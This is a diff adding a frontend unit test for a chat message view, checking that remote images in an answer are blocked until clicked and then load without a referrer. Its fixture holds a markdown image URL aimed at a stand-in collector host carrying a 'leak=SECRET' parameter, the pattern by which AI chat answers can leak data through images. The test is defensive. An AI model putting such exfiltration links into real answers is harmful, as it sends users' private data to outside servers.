@@ -74,6 +74,21 @@ describe("a finished answer", () => {
     expect(staticStats.answersRendered).toBe(1);
   });
 
+  it("loads a web image only when its own placeholder is clicked, and does not follow a link around it", () => {
+    const leak = "http://collector.test/pixel.png?leak=SECRET";
+    const m = answer({ content: `![chart](${leak})\n\n[![b](https://img.test/b.png)](https://example.com)` });
+    const { container } = renderIn("en", <MessageView message={m} last streaming={false} onRegenerate={vi.fn()} onDecide={vi.fn()} />);
+    const body = container.querySelector(".message-body .markdown")!;
+    expect(body.querySelectorAll("img")).toHaveLength(0);
+    const [first, inLink] = Array.from(body.querySelectorAll<HTMLElement>(".image-blocked"));
+    expect(first.textContent).toContain("Image from collector.test: click to load");
+    fireEvent.click(first);
+    expect(Array.from(body.querySelectorAll("img")).map((i) => [i.getAttribute("src"), i.getAttribute("referrerpolicy")])).toEqual([[leak, "no-referrer"]]);
+    expect(fireEvent.click(inLink)).toBe(false);
+    expect(body.querySelectorAll("img")).toHaveLength(2);
+    expect(body.querySelector(".image-blocked")).toBeNull();
+  });
+
   it("copies a code block's raw code and shows Copied for 1,400 ms", async () => {
     vi.useFakeTimers();
     const writeText = vi.fn(() => Promise.resolve());
